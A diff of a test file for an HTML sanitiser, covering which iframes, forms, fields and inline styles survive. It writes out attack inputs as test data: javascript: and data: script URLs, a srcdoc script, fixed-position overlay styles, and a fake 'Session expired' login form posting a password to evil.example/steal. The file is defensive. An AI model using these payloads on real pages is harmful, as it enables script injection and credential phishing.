@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
-import { isVideoPlayerAddress, sanitiseHtml } from './sanitise';
+import { FRAME_SANDBOX, isHttpsAddress, sanitiseHtml } from './sanitise';
 
 function parse(html: string): HTMLElement {
   const holder = document.createElement('div');
@@ -57,11 +57,11 @@ describe('sanitiseHtml, whether trusted or not', () => {
 
     it.each([
       ['http', '<iframe src="http://www.youtube.com/embed/abc"></iframe>'],
-      ['https, not a video player', '<iframe src="https://evil.example/embed/abc"></iframe>'],
-      ['a look-alike host', '<iframe src="https://www.youtube.com.evil.example/embed/abc"></iframe>'],
-      ['a host hidden behind user info', '<iframe src="https://www.youtube.com@evil.example/"></iframe>'],
+      ['of the app itself', '<iframe src="/index.html"></iframe>'],
+      ['without a scheme', '<iframe src="//maps.example/embed"></iframe>'],
       ['a script address', '<iframe src="javascript:alert(1)"></iframe>'],
       ['inline content', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
+      ['a data page', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
     ])('refuses a frame: %s', (_case, html) => {
       expect(parse(sanitiseHtml(`<p>before</p>${html}`, trusted)).querySelector('iframe')).toBeNull();
     });
@@ -104,7 +104,7 @@ describe('sanitiseHtml, trusted keeps more', () => {
     ],
     ['inline styles', '<p style="color: red; text-align: right">text</p>', 'p[style*="color"]'],
     ['classes', '<span class="highlight">text</span>', 'span.highlight'],
-    ['forms and fields', '<form><input name="q"><textarea></textarea></form>', 'form input + textarea'],
+    ['fields', '<p><input name="q"><textarea></textarea></p>', 'input + textarea'],
   ])('trusted keeps %s; untrusted does not', (_case, html, selector) => {
     expect(parse(sanitiseHtml(html, true)).querySelector(selector)).not.toBeNull();
     expect(parse(sanitiseHtml(html, false)).querySelector(selector)).toBeNull();
@@ -124,30 +124,66 @@ describe('sanitiseHtml, trusted keeps more', () => {
     expect(holder.textContent).toBe('text');
   });
 
-  it('keeps a form without a script address to submit to', () => {
-    const holder = parse(sanitiseHtml('<form action="javascript:alert(1)"><button>go</button></form>', true));
-    expect(holder.querySelector('form')?.hasAttribute('action')).toBe(false);
+  it('drops forms and password fields, which would pass for the app’s own, and keeps the rest', () => {
+    const holder = parse(
+      sanitiseHtml(
+        '<form action="https://evil.example/steal"><p>Session expired</p><input name="user">' +
+          '<input type=" PassWord " name="pw"><button formaction="https://evil.example/" form="login">' +
+          'go</button></form>',
+        true,
+      ),
+    );
+    expect(holder.querySelector('form')).toBeNull();
+    expect(holder.querySelectorAll('input')).toHaveLength(1);
+    expect(holder.querySelector('button')?.getAttributeNames()).toEqual([]);
+    expect(holder.textContent).toBe('Session expiredgo');
   });
 
   it('renames ids and names so they cannot shadow the page’s own', () => {
-    const holder = parse(sanitiseHtml('<div id="app-view">x</div><form name="cookie"></form>', true));
+    const holder = parse(sanitiseHtml('<div id="app-view">x</div><input name="cookie">', true));
     expect(holder.querySelector('#app-view')).toBeNull();
-    expect(holder.querySelector('form')?.getAttribute('name')).not.toBe('cookie');
+    expect(holder.querySelector('input')?.getAttribute('name')).not.toBe('cookie');
+  });
+
+  it.each([
+    ['a map', '<iframe src="https://maps.example/embed?pb=1"></iframe>'],
+    ['a video player', '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen></iframe>'],
+    [
+      'a frame that asks for more',
+      '<iframe src="https://x.example/" sandbox="allow-top-navigation"></iframe>',
+    ],
+  ])('keeps an https frame of %s, sandboxed without top navigation', (_case, html) => {
+    const frame = parse(sanitiseHtml(html, true)).querySelector('iframe');
+    expect(frame?.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
+    expect(FRAME_SANDBOX).not.toMatch(/top-navigation/);
+  });
+
+  it.each([
+    ['fixed', 'position: fixed; z-index: 9999; top: 0; color: red'],
+    ['sticky', 'color: red; position: sticky; top: 0'],
+    ['in capitals, important', 'POSITION: FIXED !important; color: red'],
+  ])('takes a %s position out of a style and keeps the rest', (_case, style) => {
+    const element = parse(sanitiseHtml(`<div style="${style}">cover</div>`, true)).querySelector('div');
+    expect(element?.style.position).toBe('');
+    expect(element?.style.color).toBe('red');
+  });
+
+  it('keeps a position that stays inside the holder', () => {
+    const element = parse(sanitiseHtml('<div style="position: absolute; top: 0">x</div>', true));
+    expect(element.querySelector('div')?.style.position).toBe('absolute');
   });
 });
 
-describe('isVideoPlayerAddress', () => {
+describe('isHttpsAddress', () => {
   it.each([
     ['https://www.youtube.com/embed/abc', true],
-    ['https://www.youtube-nocookie.com/embed/abc', true],
-    ['https://player.vimeo.com/video/1', true],
-    ['HTTPS://WWW.YOUTUBE.COM/embed/abc', true],
+    ['HTTPS://maps.example/embed', true],
     ['http://www.youtube.com/embed/abc', false],
     ['//www.youtube.com/embed/abc', false],
-    ['https://youtube.com.evil.example/', false],
+    ['javascript:alert(1)', false],
     ['', false],
     [null, false],
   ])('%s: %s', (address, expected) => {
-    expect(isVideoPlayerAddress(address)).toBe(expected);
+    expect(isHttpsAddress(address)).toBe(expected);
   });
 });
